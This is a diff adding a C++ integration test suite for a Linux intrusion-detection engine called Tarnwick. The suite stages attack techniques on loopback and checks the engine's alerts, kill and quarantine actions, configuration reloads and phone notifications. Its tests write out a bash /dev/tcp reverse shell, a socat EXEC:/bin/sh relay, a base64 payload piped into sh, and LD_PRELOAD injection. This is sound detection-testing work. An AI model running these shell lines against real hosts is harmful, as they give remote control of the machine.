@@ -1,0 +1,548 @@
+// SPDX-License-Identifier: MIT
+// The built engine against what an attacker would really do, kept safe:
+// loopback peers only, a temporary data folder, the engine told to watch
+// only this test's own descendants, and every process the test starts
+// killed at the end.
+
+#include "Alert.h"
+#include "Conn.h"
+#include "GuardConfig.h"
+#include "GuardStats.h"
+#include "LoopbackHttpServer.h"
+#include "QtTestMain.h"
+#include "QuarantineItem.h"
+
+#include <QCoreApplication>
+#include <QCryptographicHash>
+#include <QDir>
+#include <QFile>
+#include <QProcess>
+#include <QStandardPaths>
+#include <QTemporaryDir>
+#include <QThread>
+
+#include <gtest/gtest.h>
+#include <nlohmann/json.hpp>
+
+#include <arpa/inet.h>
+#include <csignal>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <functional>
+#include <memory>
+
+using namespace tarnwick;
+
+namespace {
+
+constexpr int kWaitMs = 15000;
+
+// A TCP listener on 127.0.0.1 that never accepts: the kernel completes
+// connections into its backlog, which is all an attack needs.
+class Listener {
+public:
+    explicit Listener(quint16 port = 0)
+    {
+        m_fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+        int one = 1;
+        ::setsockopt(m_fd, SOL_SOCKET, SO_REUSEADDR, &one, sizeof one);
+        sockaddr_in a{};
+        a.sin_family = AF_INET;
+        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        a.sin_port = htons(port);
+        if (::bind(m_fd, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 || ::listen(m_fd, 16) != 0) {
+            ::close(m_fd);
+            m_fd = -1;
+            return;
+        }
+        socklen_t len = sizeof a;
+        ::getsockname(m_fd, reinterpret_cast<sockaddr*>(&a), &len);
+        m_port = ntohs(a.sin_port);
+    }
+    ~Listener()
+    {
+        if (m_fd >= 0)
+            ::close(m_fd);
+    }
+    bool ok() const { return m_fd >= 0; }
+    quint16 port() const { return m_port; }
+
+private:
+    int m_fd = -1;
+    quint16 m_port = 0;
+};
+
+bool hasLine(const Alert& a, const QString& line)
+{
+    return a.detail.split(QLatin1Char('\n')).contains(line);
+}
+
+char procState(qint64 pid)
+{
+    QFile f(QStringLiteral("/proc/%1/stat").arg(pid));
+    if (!f.open(QIODevice::ReadOnly))
+        return '?';
+    const QByteArray s = f.readAll();
+    const qsizetype close = s.lastIndexOf(')');
+    return close > 0 && close + 2 < s.size() ? s[close + 2] : '?';
+}
+
+class EngineScenario : public ::testing::Test {
+protected:
+    void SetUp() override { ASSERT_TRUE(m_data.isValid()); }
+
+    void TearDown() override
+    {
+        for (QProcess* p : m_spawned) {
+            if (p->state() != QProcess::NotRunning) {
+                ::kill(-pid_t(p->processId()), SIGKILL); // its whole group
+                ::kill(pid_t(p->processId()), SIGKILL);
+                p->waitForFinished(3000);
+            }
+        }
+        qDeleteAll(m_spawned);
+        for (const QString& f : m_removeAfter)
+            QFile::remove(f);
+        if (m_engine) {
+            if (m_engine->state() != QProcess::NotRunning) {
+                m_engine->terminate();
+                if (!m_engine->waitForFinished(5000))
+                    m_engine->kill();
+                m_engine->waitForFinished(3000);
+            }
+        }
+    }
+
+    QString dataDir() const { return m_data.path(); }
+    QString logFile() const { return m_data.filePath(QStringLiteral("Tarnwick.log.jsonl")); }
+    QString engineBin() const { return QStringLiteral(TARNWICK_ENGINE_BIN); }
+
+    void writeConfig(const GuardConfig& c)
+    {
+        ASSERT_TRUE(tarnwick::writeConfig(m_data.filePath(QStringLiteral("Tarnwick.config.json")), c));
+    }
+
+    // Starts the engine and waits for its start line; the line's detail
+    // says which process source it uses.
+    Alert startEngine(QStringList extra = {}, const QProcessEnvironment& env = QProcessEnvironment::systemEnvironment())
+    {
+        m_engine = std::make_unique<QProcess>();
+        m_engine->setProcessEnvironment(env);
+        m_engine->setProcessChannelMode(QProcess::ForwardedErrorChannel);
+        m_engine->setStandardOutputFile(QProcess::nullDevice());
+        QStringList args{QStringLiteral("run"),         QStringLiteral("--data-dir"),
+                         dataDir(),                     QStringLiteral("--only-descendants-of"),
+                         QString::number(::getpid()),   QStringLiteral("--report-local-peers"),
+                         QStringLiteral("--sweep-ms"),  QStringLiteral("200"),
+                         QStringLiteral("--net-ms"),    QStringLiteral("200"),
+                         QStringLiteral("--stats-ms"),  QStringLiteral("200"),
+                         QStringLiteral("--config-ms"), QStringLiteral("100")};
+        m_engine->start(engineBin(), args + extra);
+        EXPECT_TRUE(m_engine->waitForStarted(5000));
+        return waitFor([](const Alert& a) { return a.title == QStringLiteral("Engine started"); });
+    }
+
+    // Polls the log until a finding matches; an empty alert on timeout
+    // (and a test failure).
+    Alert waitFor(const std::function<bool(const Alert&)>& match, int ms = kWaitMs)
+    {
+        QElapsedTimer t;
+        t.start();
+        while (t.elapsed() < ms) {
+            for (const Alert& a : readAlerts(logFile())) {
+                if (match(a))
+                    return a;
+            }
+            QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
+            QThread::msleep(20);
+        }
+        ADD_FAILURE() << "no matching finding; the log holds:\n" << QFile(logFile()).exists();
+        for (const Alert& a : readAlerts(logFile()))
+            ADD_FAILURE() << a.title.toStdString() << " | " << a.detail.toStdString();
+        return {};
+    }
+
+    Alert waitForTitle(const QString& title, qint64 pid)
+    {
+        return waitFor([&](const Alert& a) { return a.title == title && a.pid == pid; });
+    }
+
+    bool waitUntil(const std::function<bool()>& cond, int ms = kWaitMs)
+    {
+        QElapsedTimer t;
+        t.start();
+        while (t.elapsed() < ms) {
+            if (cond())
+                return true;
+            QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
+            QThread::msleep(20);
+        }
+        return cond();
+    }
+
+    // A process of the test in a process group of its own, killed with its
+    // children at the end.
+    QProcess* spawn(const QString& program, const QStringList& args,
+                    const QProcessEnvironment& env = QProcessEnvironment::systemEnvironment())
+    {
+        auto* p = new QProcess;
+        m_spawned << p;
+        p->setProcessEnvironment(env);
+        p->setChildProcessModifier([] { ::setpgid(0, 0); });
+        p->start(program, args);
+        EXPECT_TRUE(p->waitForStarted(5000)) << program.toStdString();
+        return p;
+    }
+
+    // A copy of a system program at `path`, executable, removed at the end.
+    void copyProgram(const QString& from, const QString& path)
+    {
+        QFile::remove(path);
+        ASSERT_TRUE(QFile::copy(from, path)) << path.toStdString();
+        ASSERT_TRUE(QFile::setPermissions(path, QFile::permissions(path) | QFile::ExeOwner));
+        m_removeAfter << path;
+    }
+
+    QTemporaryDir m_data;
+    // Programs run from here are not in a temporary folder (the build tree).
+    QTemporaryDir m_bins{QCoreApplication::applicationDirPath() + QStringLiteral("/scenario-XXXXXX")};
+    std::unique_ptr<QProcess> m_engine;
+    QList<QProcess*> m_spawned;
+    QStringList m_removeAfter;
+};
+
+class ProcSourceScenario : public EngineScenario, public ::testing::WithParamInterface<const char*> {};
+
+TEST_P(ProcSourceScenario, ReverseShellIsCriticalAndItsConnectionFlagged)
+{
+    const QString source = QLatin1String(GetParam());
+    const Alert started = startEngine({QStringLiteral("--proc-source"), source, QStringLiteral("--proc-poll-ms"), QStringLiteral("100")});
+    if (source == QLatin1String("netlink") && started.detail.contains(QStringLiteral("polling")))
+        GTEST_SKIP() << "the process connector is not available here (needs CAP_NET_ADMIN)";
+    EXPECT_TRUE(started.detail.contains(source == QLatin1String("netlink") ? QStringLiteral("netlink") : QStringLiteral("polling")));
+
+    Listener listener;
+    ASSERT_TRUE(listener.ok());
+    QProcess* shell = spawn(QStringLiteral("/bin/bash"),
+                            {QStringLiteral("-c"), QStringLiteral("exec bash -i >& /dev/tcp/127.0.0.1/%1 0>&1").arg(listener.port())});
+    const qint64 pid = shell->processId();
+
+    const Alert a = waitForTitle(QStringLiteral("Reverse shell"), pid);
+    EXPECT_EQ(a.source, Source::process);
+    EXPECT_EQ(a.severity, Severity::critical);
+    EXPECT_TRUE(hasLine(a, QStringLiteral("Process: bash"))) << a.detail.toStdString();
+    EXPECT_TRUE(hasLine(a, QStringLiteral("PID: %1").arg(pid)));
+    EXPECT_TRUE(hasLine(a, QStringLiteral("Remote: 127.0.0.1:%1").arg(listener.port())));
+    EXPECT_TRUE(hasLine(a, QStringLiteral("MITRE ATT&CK: T1059.004 Unix Shell \u00B7 CVSS 9.8 Critical")));
+    EXPECT_EQ(procState(pid), 'S') << "auto-response is off by default: the shell runs on";
+
+    const Alert net = waitFor([&](const Alert& x) { return x.source == Source::network && x.pid == pid; });
+    EXPECT_EQ(net.severity, Severity::critical);
+    EXPECT_TRUE(net.title.startsWith(QStringLiteral("Reverse shell connection")));
+    EXPECT_TRUE(waitUntil([&] {
+        for (const Conn& c : readConns(m_data.filePath(QStringLiteral("Tarnwick.conns.json"))))
+            if (c.pid == pid && c.flag == QLatin1String("shell") && c.remotePort == listener.port()
+                && c.remoteAddr == QLatin1String("127.0.0.1") && c.image == QLatin1String("bash"))
+                return true;
+        return false;
+    })) << "the connection is listed with the flag shell";
+}
+
+INSTANTIATE_TEST_SUITE_P(Sources, ProcSourceScenario, ::testing::Values("netlink", "poll"));
+
+TEST_F(EngineScenario, SocatRunningAShellIsFound)
+{
+    const QString socat = QStandardPaths::findExecutable(QStringLiteral("socat"));
+    if (socat.isEmpty())
+        GTEST_SKIP() << "socat is not installed";
+    startEngine();
+    Listener listener;
+    ASSERT_TRUE(listener.ok());
+    QProcess* relay = spawn(socat, {QStringLiteral("TCP:127.0.0.1:%1").arg(listener.port()), QStringLiteral("EXEC:/bin/sh")});
+    const Alert a = waitForTitle(QStringLiteral("Network relay executing a program"), relay->processId());
+    EXPECT_EQ(a.severity, Severity::high);
+    EXPECT_TRUE(hasLine(a, QStringLiteral("Cmdline: %1 TCP:127.0.0.1:%2 EXEC:/bin/sh").arg(socat).arg(listener.port())));
+    const Alert child = waitFor([](const Alert& x) { return x.title == QStringLiteral("Shell spawned by a network relay"); });
+    EXPECT_EQ(child.severity, Severity::critical);
+    EXPECT_TRUE(child.detail.contains(QStringLiteral("Parent: socat (%1)").arg(relay->processId())));
+}
+
+TEST_F(EngineScenario, ProgramInSharedMemoryIsKilledAndQuarantined)
+{
+    GuardConfig c;
+    c.autoResponseEnabled = true;
+    c.autoResponseMinSeverity = QStringLiteral("High");
+    c.autoKillOnCritical = true;
+    c.autoQuarantine = true;
+    writeConfig(c);
+    startEngine();
+
+    const QString path = QStringLiteral("/dev/shm/tarnwick-scenario-%1").arg(::getpid());
+    copyProgram(QStringLiteral("/bin/sleep"), path);
+    QProcess* p = spawn(path, {QStringLiteral("30")});
+    const qint64 pid = p->processId();
+
+    const Alert a = waitForTitle(QStringLiteral("Program run from shared memory"), pid);
+    EXPECT_EQ(a.severity, Severity::critical);
+    EXPECT_TRUE(hasLine(a, QStringLiteral("Path: %1").arg(path)));
+    EXPECT_TRUE(hasLine(a, QStringLiteral("Action: Killed process %1 (%2)").arg(pid).arg(QFileInfo(path).fileName()))) << a.detail.toStdString();
+    // Already reaped while the test waited in the event loop, or soon.
+    EXPECT_TRUE(p->state() == QProcess::NotRunning || p->waitForFinished(5000));
+    EXPECT_EQ(p->exitStatus(), QProcess::CrashExit);
+    EXPECT_FALSE(QFile::exists(path)) << "the program was moved away";
+
+    const QList<QuarantineItem> items = readQuarantine(m_data.filePath(QStringLiteral("quarantine")));
+    ASSERT_EQ(items.size(), 1);
+    const QuarantineItem& item = items[0];
+    EXPECT_TRUE(item.hasSafeId());
+    EXPECT_EQ(item.originalPath, path);
+    EXPECT_EQ(item.reason, QStringLiteral("Program run from shared memory"));
+    EXPECT_TRUE(hasLine(a, QStringLiteral("Action: Quarantined %1 as %2").arg(path, item.id)));
+
+    QFile original(QStringLiteral("/bin/sleep"));
+    ASSERT_TRUE(original.open(QIODevice::ReadOnly));
+    const QByteArray bytes = original.readAll();
+    QFile bin(m_data.filePath(QStringLiteral("quarantine/%1.bin").arg(item.id)));
+    ASSERT_TRUE(bin.open(QIODevice::ReadOnly));
+    EXPECT_EQ(bin.readAll(), bytes);
+    EXPECT_EQ(item.size, bytes.size());
+    QFile rec(m_data.filePath(QStringLiteral("quarantine/%1.json").arg(item.id)));
+    ASSERT_TRUE(rec.open(QIODevice::ReadOnly));
+    EXPECT_EQ(nlohmann::json::parse(rec.readAll().toStdString()).at("sha256").get<std::string>(),
+              QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex().toStdString());
+
+    EXPECT_TRUE(waitUntil([&] {
+        const GuardStats s = readStats(m_data.filePath(QStringLiteral("Tarnwick.stats.json")));
+        return s.actions == 2 && s.peakRisk >= 70;
+    })) << "the kill and the quarantine count as actions";
+}
+
+TEST_F(EngineScenario, DeletedRunningProgramIsSuspended)
+{
+    GuardConfig c;
+    c.autoResponseEnabled = true; // at critical, suspend
+    writeConfig(c);
+    startEngine();
+
+    const QString path = m_bins.filePath(QStringLiteral("implant"));
+    copyProgram(QStringLiteral("/bin/sleep"), path);
+    QProcess* p = spawn(path, {QStringLiteral("30")});
+    const qint64 pid = p->processId();
+    ASSERT_TRUE(QFile::remove(path));
+
+    const Alert a = waitForTitle(QStringLiteral("Program running from a deleted file"), pid);
+    EXPECT_EQ(a.severity, Severity::critical);
+    EXPECT_TRUE(hasLine(a, QStringLiteral("Path: %1 (deleted)").arg(path)));
+    EXPECT_TRUE(hasLine(a, QStringLiteral("Action: Suspended process %1 (implant)").arg(pid))) << a.detail.toStdString();
+    EXPECT_EQ(procState(pid), 'T');
+}
+
+TEST_F(EngineScenario, DecodedPayloadPipedIntoAShellIsFound)
+{
+    startEngine();
+    // As typed in a script: the shell's own command line shows the pipe.
+    QProcess* sh = spawn(QStringLiteral("/bin/sh"), {QStringLiteral("-c"), QStringLiteral("echo c2xlZXAgMTAK | base64 -d | sh")});
+    const Alert a = waitForTitle(QStringLiteral("Decoded payload piped into a shell"), sh->processId());
+    EXPECT_EQ(a.severity, Severity::high);
+    EXPECT_TRUE(hasLine(a, QStringLiteral("MITRE ATT&CK: T1140 Deobfuscate/Decode Files or Information \u00B7 CVSS 7.8 High")));
+
+    // Without any command line to read: the decoder's output is the
+    // shell's input. The decoder's input stays open, so both ends are alive
+    // when the engine looks (a decoder that is gone by then cannot be seen).
+    auto* decoder = new QProcess;
+    auto* shell = new QProcess;
+    m_spawned << decoder << shell;
+    decoder->setStandardOutputProcess(shell);
+    decoder->start(QStringLiteral("base64"), {QStringLiteral("-d")});
+    shell->start(QStringLiteral("/bin/sh"), {});
+    ASSERT_TRUE(decoder->waitForStarted(5000) && shell->waitForStarted(5000));
+    decoder->write("c2xlZXAgMTAK\n");
+    const Alert piped = waitForTitle(QStringLiteral("Decoded payload piped into a shell"), shell->processId());
+    EXPECT_TRUE(piped.detail.contains(QStringLiteral("Feeder: base64 (%1)").arg(decoder->processId()))) << piped.detail.toStdString();
+}
+
+TEST_F(EngineScenario, LdPreloadInANewProcessIsFound)
+{
+    startEngine();
+    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
+    env.insert(QStringLiteral("LD_PRELOAD"), QStringLiteral("/nonexistent/tarnwick-scenario.so"));
+    QProcess* p = spawn(QStringLiteral("/bin/sleep"), {QStringLiteral("10")}, env);
+    const Alert a = waitForTitle(QStringLiteral("LD_PRELOAD in a new process"), p->processId());
+    EXPECT_EQ(a.severity, Severity::high);
+    EXPECT_TRUE(a.detail.contains(QStringLiteral("Library: /nonexistent/tarnwick-scenario.so")));
+    EXPECT_TRUE(hasLine(a, QStringLiteral("MITRE ATT&CK: T1574.006 Dynamic Linker Hijacking \u00B7 CVSS 7.8 High")));
+}
+
+TEST_F(EngineScenario, TunnelAndCallbackConnectionsAreFlagged)
+{
+    startEngine();
+    Listener listener;
+    ASSERT_TRUE(listener.ok());
+    const QString chisel = m_bins.filePath(QStringLiteral("chisel"));
+    copyProgram(QStringLiteral("/bin/bash"), chisel);
+    const QString hold = QStringLiteral("exec 3<>/dev/tcp/127.0.0.1/%1; read -t 30 -u 3 x");
+    QProcess* tunnel = spawn(chisel, {QStringLiteral("-c"), hold.arg(listener.port())});
+    const Alert t = waitFor([&](const Alert& a) { return a.source == Source::network && a.pid == tunnel->processId(); });
+    EXPECT_EQ(t.title, QStringLiteral("Tunnel to 127.0.0.1:%1").arg(listener.port()));
+    EXPECT_EQ(t.severity, Severity::high);
+
+    Listener callback(4444);
+    if (!callback.ok())
+        GTEST_SKIP() << "port 4444 is taken on this machine";
+    QProcess* beacon = spawn(QStringLiteral("/bin/bash"), {QStringLiteral("-c"), hold.arg(4444)});
+    const Alert b = waitFor([&](const Alert& a) { return a.source == Source::network && a.pid == beacon->processId(); });
+    EXPECT_EQ(b.title, QStringLiteral("Connection to callback port 4444"));
+    EXPECT_TRUE(waitUntil([&] {
+        for (const Conn& c : readConns(m_data.filePath(QStringLiteral("Tarnwick.conns.json"))))
+            if (c.pid == beacon->processId() && c.flag == QLatin1String("callback"))
+                return true;
+        return false;
+    }));
+}
+
+TEST_F(EngineScenario, InvalidConfigurationKeepsTheLastGoodOne)
+{
+    GuardConfig c;
+    c.autoResponseEnabled = true;
+    writeConfig(c);
+    startEngine();
+    {
+        QFile f(m_data.filePath(QStringLiteral("Tarnwick.config.json")));
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
+        f.write("{\"game_processes\": \"not a list\", \"my_own_key\": 1}");
+    }
+    const Alert rejected = waitFor([](const Alert& a) { return a.title == QStringLiteral("Configuration rejected"); });
+    EXPECT_EQ(rejected.source, Source::system);
+    EXPECT_EQ(rejected.severity, Severity::medium);
+    EXPECT_TRUE(rejected.detail.contains(QStringLiteral("(Balanced)"))) << "the last good configuration stays";
+
+    c.autoResponseMinSeverity = QStringLiteral("High");
+    c.autoKillOnCritical = true;
+    writeConfig(c);
+    const Alert reloaded = waitFor([](const Alert& a) { return a.title == QStringLiteral("Configuration reloaded"); });
+    EXPECT_TRUE(reloaded.detail.contains(QStringLiteral("Aggressive"))) << reloaded.detail.toStdString();
+}
+
+TEST_F(EngineScenario, OneEnginePerFolderAndACleanStop)
+{
+    startEngine();
+    QProcess second;
+    second.start(engineBin(), {QStringLiteral("run"), QStringLiteral("--data-dir"), dataDir()});
+    ASSERT_TRUE(second.waitForFinished(10000));
+    EXPECT_EQ(second.exitCode(), 1);
+    EXPECT_TRUE(second.readAllStandardError().contains("another engine already runs on"));
+
+    m_engine->terminate();
+    ASSERT_TRUE(m_engine->waitForFinished(10000));
+    EXPECT_EQ(m_engine->exitStatus(), QProcess::NormalExit);
+    EXPECT_EQ(m_engine->exitCode(), 0);
+    const QList<Alert> alerts = readAlerts(logFile());
+    ASSERT_FALSE(alerts.isEmpty());
+    EXPECT_EQ(alerts.back().title, QStringLiteral("Engine stopped"));
+
+    QFile stats(m_data.filePath(QStringLiteral("Tarnwick.stats.json")));
+    ASSERT_TRUE(stats.open(QIODevice::ReadOnly));
+    const auto j = nlohmann::json::parse(stats.readAll().toStdString());
+    for (const char* key : {"total_alerts", "threats", "actions", "quarantined", "uptime_secs", "peak_risk"})
+        EXPECT_TRUE(j.contains(key) && j.at(key).is_number_integer()) << key;
+    EXPECT_EQ(j.at("total_alerts").get<qint64>(), alerts.size());
+}
+
+TEST_F(EngineScenario, CommandLine)
+{
+    struct Case {
+        QStringList args;
+        int exit;
+        QByteArray out;
+    } cases[] = {
+        {{QStringLiteral("--help")}, 0, "Usage: Tarnwick_engine run"},
+        {{QStringLiteral("--version")}, 0, "Tarnwick_engine 0."},
+        {{}, 2, ""},
+        {{QStringLiteral("run"), QStringLiteral("--bogus")}, 2, ""},
+    };
+    for (const Case& c : cases) {
+        QProcess p;
+        p.start(engineBin(), c.args);
+        ASSERT_TRUE(p.waitForFinished(5000));
+        EXPECT_EQ(p.exitCode(), c.exit) << c.args.join(' ').toStdString();
+        EXPECT_TRUE(p.readAllStandardOutput().contains(c.out));
+    }
+}
+
+TEST_F(EngineScenario, RootEngineGivesItsFilesToTheUser)
+{
+    if (::geteuid() != 0)
+        GTEST_SKIP() << "needs root";
+    constexpr uid_t nobody = 65534;
+    // The folder of the user, as pkexec starts it: environment cleared,
+    // PKEXEC_UID set.
+    const QString folder = m_data.filePath(QStringLiteral("home/.local/share/Tarnwick"));
+    ASSERT_EQ(::chown(QFile::encodeName(m_data.path()).constData(), nobody, nobody), 0);
+    QProcessEnvironment env;
+    env.insert(QStringLiteral("PKEXEC_UID"), QString::number(nobody));
+    env.insert(QStringLiteral("PATH"), QStringLiteral("/usr/sbin:/usr/bin:/sbin:/bin"));
+    m_engine = std::make_unique<QProcess>();
+    m_engine->setProcessEnvironment(env);
+    m_engine->start(engineBin(), {QStringLiteral("run"), QStringLiteral("--data-dir"), folder, QStringLiteral("--stats-ms"), QStringLiteral("100")});
+    ASSERT_TRUE(m_engine->waitForStarted(5000));
+    const QString stats = folder + QStringLiteral("/Tarnwick.stats.json");
+    ASSERT_TRUE(waitUntil([&] { return QFile::exists(stats) && QFile::exists(folder + QStringLiteral("/Tarnwick.conns.json")); }));
+    for (const QString& f : {folder, folder + QStringLiteral("/Tarnwick.log.jsonl"), stats,
+                             folder + QStringLiteral("/Tarnwick.conns.json"), folder + QStringLiteral("/Tarnwick.engine.lock"),
+                             m_data.filePath(QStringLiteral("home/.local"))}) {
+        struct stat st{};
+        ASSERT_EQ(::lstat(QFile::encodeName(f).constData(), &st), 0) << f.toStdString();
+        EXPECT_EQ(st.st_uid, nobody) << f.toStdString();
+        EXPECT_EQ(st.st_mode & 022, 0u) << f.toStdString();
+    }
+}
+
+TEST_F(EngineScenario, CriticalFindingsReachThePhoneRateLimited)
+{
+    if (QStandardPaths::findExecutable(QStringLiteral("curl")).isEmpty())
+        GTEST_SKIP() << "curl is not installed";
+    test::LoopbackHttpServer server;
+    ASSERT_TRUE(server.isListening());
+    server.setReply({200, "{\"id\":\"x1\",\"event\":\"message\"}"});
+    const QString topic = QStringLiteral("tw-secret-topic-%1").arg(::getpid());
+    GuardConfig c;
+    c.ntfyServer = server.baseUrl() + QStringLiteral("/");
+    c.ntfyTopic = QStringLiteral(" %1 ").arg(topic);
+    writeConfig(c);
+    startEngine({QStringLiteral("--push-limit"), QStringLiteral("2"), QStringLiteral("--push-window-secs"), QStringLiteral("3")});
+
+    QList<qint64> pids;
+    for (int i = 0; i < 3; ++i) {
+        const QString path = QStringLiteral("/dev/shm/tarnwick-push-%1-%2").arg(::getpid()).arg(i);
+        copyProgram(QStringLiteral("/bin/sleep"), path);
+        pids << spawn(path, {QStringLiteral("20")})->processId();
+        waitForTitle(QStringLiteral("Program run from shared memory"), pids.back());
+    }
+    ASSERT_TRUE(waitUntil([&] { return server.requests().size() >= 2; }));
+    QThread::msleep(300);
+    QCoreApplication::processEvents();
+    EXPECT_EQ(server.requests().size(), 2) << "the third critical finding is held back";
+    ASSERT_TRUE(waitUntil([&] { return server.requests().size() >= 3; }));
+    const auto& reqs = server.requests();
+    for (int i = 0; i < 2; ++i) {
+        EXPECT_EQ(reqs[i].requestLine, QByteArray("POST /" + topic.toUtf8() + " HTTP/1.1"));
+        EXPECT_EQ(reqs[i].header("Title"), QByteArray("Tarnwick: Program run from shared memory"));
+        EXPECT_EQ(reqs[i].header("Priority"), QByteArray("urgent"));
+        EXPECT_TRUE(reqs[i].header("Tags").contains("rotating_light"));
+        EXPECT_TRUE(reqs[i].body.contains("PID: "));
+    }
+    EXPECT_EQ(reqs[2].header("Title"), QByteArray("Tarnwick: 1 more critical finding"));
+    QFile log(logFile());
+    ASSERT_TRUE(log.open(QIODevice::ReadOnly));
+    EXPECT_FALSE(log.readAll().contains(topic.toUtf8())) << "the topic is never logged";
+}
+
+} // namespace
+
+int main(int argc, char** argv)
+{
+    return tarnwick::test::runAllTests(argc, argv);
+}
